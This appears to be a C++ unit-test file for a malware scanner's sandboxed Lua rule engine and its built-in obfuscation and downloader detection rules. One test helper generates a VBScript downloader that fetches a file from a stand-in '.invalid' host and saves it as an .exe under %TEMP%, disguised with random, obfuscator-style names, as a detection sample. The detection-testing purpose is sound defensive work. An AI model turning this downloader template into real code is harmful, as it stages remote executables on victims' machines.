#include "scanner/lua_rules.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <cstring>
#include <random>
#include <stdexcept>
#include <string>
#include <thread>
#include <vector>

#include "scanner/judge.h"
#include "tests/support/samples.h"

namespace {

using namespace std::string_literals;
using scanner::lua_compile;
using testing::ElementsAre;
using testing::HasSubstr;
using testing::ThrowsMessage;

constexpr uint32_t UNKNOWN_ID = 1;
constexpr uint32_t FINAL_ID = 9;

std::string block_of(const std::string& text) {
  std::string block = "RZQD";
  block.resize(RULE_BLOCK_HEADER_SIZE);
  for (int i = 0; i < 4; ++i) block[RULE_BLOCK_LENGTH_OFFSET + i] = text.size() >> 8 * i;
  for (int i = 0; i < RULE_BLOCK_NAMES; ++i) block += "Name\0"s;
  for (size_t i = 0; i < text.size(); ++i) block += static_cast<char>(text[i] ^ i);
  return block;
}

// In place of the library: the bridge is the list that takes the reports.
using reports = std::vector<std::string>;
constexpr rule_callbacks CALLBACKS = {
    .version = 1,
    .get_number =
        [](rule_bridge*, uint32_t id, int32_t* missing) {
          *missing = id == UNKNOWN_ID;
          return -static_cast<int32_t>(id);
        },
    .get_string = [](rule_bridge*, uint32_t id, int32_t* length, int32_t* missing) -> const char* {
      *missing = id == UNKNOWN_ID;
      *length = id;
      return id == 0 ? nullptr : "a\0bcdef";
    },
    .call_function =
        [](rule_bridge*, uint32_t id, const char* argument, uint32_t, int32_t* missing) {
          *missing = id == UNKNOWN_ID;
          return static_cast<int32_t>(id + std::strlen(argument));
        },
    .report = [](rule_bridge* bridge, uint32_t id, const char* name) -> int32_t {
      reinterpret_cast<reports*>(bridge)->push_back(std::to_string(id) + ' ' + name);
      return id != FINAL_ID;
    },
};

scanner::compiled_rules rules_that(const std::string& body) {
  return lua_compile(block_of("local runs = 0 return function() runs = runs + 1 " + body + " end"));
}

reports run(const scanner::compiled_rules& rules) {
  reports made;
  rules(CALLBACKS, reinterpret_cast<rule_bridge*>(&made));
  return made;
}

TEST(LuaRules, GlobalsReachTheCallbacks) {
  EXPECT_THAT(run(rules_that(R"(
    assert(number(15002) == -15002 and math.type(number(30004 / 2)) == "integer")
    assert(text(3) == "a\0b" and text(0) == "")
    assert(call(100, "eval") == 104)
    assert(number(1) == nil and text(1) == nil and call(1, "x") == nil)
    assert(report(8, table.concat({"A", ("b"):upper()}, ".")) == true)
    assert(report(9, "Last") == false)
  )")),
              ElementsAre("8 A.B", "9 Last"));
}

TEST(LuaRules, AVetoLastsForOneRun) {
  const auto rules = rules_that("if runs == 2 then veto() end");
  for (const bool expected : {false, true, false}) EXPECT_EQ(rules(CALLBACKS, nullptr), expected);
}

TEST(LuaRules, NothingReachesFilesOrTheSystem) {
  EXPECT_NO_THROW(run(rules_that(R"(
    for name in ("io os package require debug dofile loadfile print warn"):gmatch("%S+") do
      assert(_G[name] == nil, name)
    end
    assert(load("return 1")() == 1)
    assert(load(string.dump(function() end), "compiled", "b") == nil)
  )")));
}

TEST(LuaRules, RefusesABlockThatDoesNotLoad) {
  const std::string good = block_of("return function() end");
  EXPECT_NO_THROW(lua_compile(good + std::string(100, '\0')));
  for (size_t size = 0; size < good.size(); ++size) {
    EXPECT_THROW(lua_compile(good.substr(0, size)), std::runtime_error) << size;
  }
  EXPECT_THROW(lua_compile("X" + good.substr(1)), std::runtime_error);
  for (const char* text : {"return function(", "return 1", "error()", "\x1bLua",
                           "number(10002) return function() end"}) {
    EXPECT_THROW(lua_compile(block_of(text)), std::runtime_error) << text;
  }
}

TEST(LuaRules, AnErrorEndsOnlyItsOwnRun) {
  for (const char* fault : {"error({})", "number(1.5)", "number(1 << 32)", "report(1)",
                            "local function f() return f() + 1 end f()"}) {
    const auto rules = rules_that("if runs == 1 then "s + fault + " end report(runs, 'Next')");
    EXPECT_THROW(run(rules), std::runtime_error) << fault;
    EXPECT_THAT(run(rules), ElementsAre("2 Next"));
  }
  EXPECT_THAT([] { run(rules_that("error('no such trait')")); },
              ThrowsMessage<std::runtime_error>(HasSubstr("rules:1: no such trait")));
}

TEST(LuaRules, EachThreadLoadsEachTextOnce) {
  const auto first = rules_that("report(runs, 'First')");
  const auto second = rules_that("report(runs, 'Second')");
  const auto take_turns = [&] {
    for (int i = 1; i <= 100; ++i) {
      ASSERT_THAT(run(first), ElementsAre(std::to_string(i) + " First"));
      ASSERT_THAT(run(second), ElementsAre(std::to_string(i) + " Second"));
    }
  };
  const std::jthread one(take_turns), another(take_turns);
  take_turns();
}

TEST(LuaRules, AnErrorInARunIsNeverClean) {
  scanner::host services;
  services.rules = [](std::string_view) { return rules_that("error('no such trait')"); };
  const scanner::engine library(*module_get_api(), services);
  scanner::memory_file script("function one() { return 1; }");
  const scanner::judgement result = judge(library, script, "one.js", {});
  EXPECT_EQ(result.outcome, scanner::verdict::error);
  EXPECT_THAT(result.error, HasSubstr("no such trait"));
}

TEST(LuaRules, ARefusedBlockStopsTheEngineWithItsCause) {
  scanner::host services;
  services.rules = [](std::string_view) { return lua_compile(block_of("return 1")); };
  EXPECT_THAT([&] { scanner::engine(*module_get_api(), services); },
              ThrowsMessage<scanner::status_error>(HasSubstr("the rules return no function")));
}

// ---- Harmless texts that come close to a built-in rule

uint32_t built_in_detection(const std::string& script, const std::string& name = "a.js") {
  scanner::host services;
  services.rules = lua_compile;
  scanner::memory_file content(script);
  return judge(scanner::engine(*module_get_api(), services), content, name, {}).detection_id;
}

TEST(BuiltinRules, SumsOfNumbersAssembleNoText) {
  const auto sums = [](const std::string& value) {
    return repeat("var first = table[" + value + "] + letters[1000 * 1000];\n", 100);
  };
  EXPECT_EQ(built_in_detection(sums("'z'")), 90017u);
  EXPECT_EQ(built_in_detection(sums("zzz")), 0u);
}

// A code-page table: its ASCII row, then rows of other characters, each with the loop that files
// its characters under their codes.
std::string code_page_table(const std::string& counter, int rows) {
  std::string ascii;
  for (int code = 0; code < 32; ++code) {
    ascii += std::string("\\u00") + "01"[code / 16] + "0123456789abcdef"[code % 16];
  }
  for (char byte = ' '; byte <= '~'; ++byte) {
    if (byte == '"' || byte == '\\') ascii += '\\';
    ascii += byte;
  }
  std::string text = "if (typeof pages === 'undefined') pages = {};\n";
  text += "pages[932] = (function() { var d = [], e = {}, D = [], " + counter + ";\n";
  text += "D[0] = \"" + ascii + "\".split(\"\");\n";
  const std::string& c = counter;
  for (int row = 129; row < 129 + rows; ++row) {
    const std::string at = "D[" + std::to_string(row) + "]";
    const std::string code = std::to_string(row * 256) + " + " + c;
    text += at + " = \"" + repeat("\xe2\x94\x80", 60) + "\".split(\"\");\n";
    text += "for(" + c + " = 0; " + c + " != " + at + ".length; ++" + c + ") if(" + at + "[" + c +
            "].charCodeAt(0) !== 0xFFFD) { e[" + at + "[" + c + "]] = " + code + "; d[" + code +
            "] = " + at + "[" + c + "];}\n";
  }
  return text + "return {\"enc\": e, \"dec\": d }; })();\n";
}

// Random names glued together and called through, as an obfuscator leaves them.
std::string glued_random_names(int statements) {
  std::mt19937 random(7);
  std::string text;
  for (int i = 0; i < statements; ++i) {
    std::vector<std::string> names(8);
    for (std::string& name : names) {
      for (int letter = 0; letter < 6; ++letter) name += static_cast<char>('a' + random() % 26);
    }
    text += "var " + names[0] + " = " + names[1] + " + \"" + names[2].substr(0, 3) + "\" + " +
            names[3] + ";\n" + names[4] + "[" + names[5] + " + " + names[6] + "](" + names[7] +
            ");\n";
  }
  return text;
}

TEST(BuiltinRules, TheCounterOfATablesLoopsIsNoRandomName) {
  const struct {
    std::string script;
    uint32_t detection;
  } cases[] = {
      {code_page_table("j", 5), 0},
      {code_page_table("j", 40), 0},
      // Names that draw on every rare letter alike are random ones.
      {code_page_table("qzj", 5), 90012},
      {code_page_table("qzj", 40), 90012},
      // A table carried along clears no obfuscated script.
      {glued_random_names(50), 90012},
      {glued_random_names(50) + code_page_table("j", 20), 90012},
      {code_page_table("j", 20) + glued_random_names(50), 90012},
  };
  for (const auto& [script, detection] : cases) {
    EXPECT_EQ(built_in_detection(script), detection) << script.substr(0, 300);
  }
}

// An inert downloader whose names are drawn from common consonants and `rare`, with lines of
// assignments among them as filler.
std::string downloader_with_names_of(const std::string& rare) {
  std::mt19937 random(3);
  const std::string letters = "bcdfghklmnprs" + rare;
  const auto random_name = [&] {
    std::string name;
    for (int i = 0; i < 9; ++i) name += letters[random() % letters.size()];
    return name;
  };
  std::vector<std::string> n(12);
  for (std::string& name : n) name = random_name();
  const std::string lines[] = {
      "Dim " + n[0] + ", " + n[1] + ", " + n[2] + ", " + n[3],
      "Set " + n[0] + " = CreateObject(\"MSXML2.XMLHTTP\")",
      n[0] + ".Open \"GET\", \"http://" + n[4] + ".invalid/" + n[5] + "\", False",
      n[0] + ".Send",
      "Set " + n[1] + " = CreateObject(\"ADODB.Stream\")",
      n[1] + ".Open",
      n[1] + ".Write " + n[0] + ".ResponseBody",
      "Set " + n[2] + " = CreateObject(\"WScript.Shell\")",
      n[3] + " = " + n[2] + ".ExpandEnvironmentStrings(\"%TEMP%\") & \"\\" + n[6] + ".exe\"",
      n[1] + ".SaveToFile " + n[3] + ", 2",
  };
  std::string text;
  for (const std::string& line : lines) text += line + "\r\n";
  for (int line = 0; line < 30; ++line) {
    // One draw after another, whatever order the compiler evaluates operands in.
    const std::string& target = n[random() % 12];
    const std::string& first = n[random() % 12];
    const std::string middle = random_name();
    const std::string& last = n[random() % 12];
    text += target + " = " + first + " & \"" + middle + "\" & " + last + "\r\n";
  }
  return text;
}

TEST(BuiltinRules, RandomNamesOfAnyRareLetterButTheCounterAreRandom) {
  const struct {
    std::string rare;
    uint32_t detection;
  } cases[] = {
      {"z", 90023},
      {"q", 90023},
      {"qz", 90023},
      {"jqz", 90023},
      // What the code-page tables cost: j alone counts for nothing.
      {"j", 0},
  };
  for (const auto& [rare, detection] : cases) {
    EXPECT_EQ(built_in_detection(downloader_with_names_of(rare), "a.vbs"), detection) << rare;
  }
  // A line of the words alone, as a shell script.
  EXPECT_EQ(built_in_detection(
                "#!/bin/sh\nADODBSaveToFileWScript.ShellZZ\\x25\\x54\\x45\\x4d\\x50\\x25", "a"),
            90023u);
}

}  // namespace
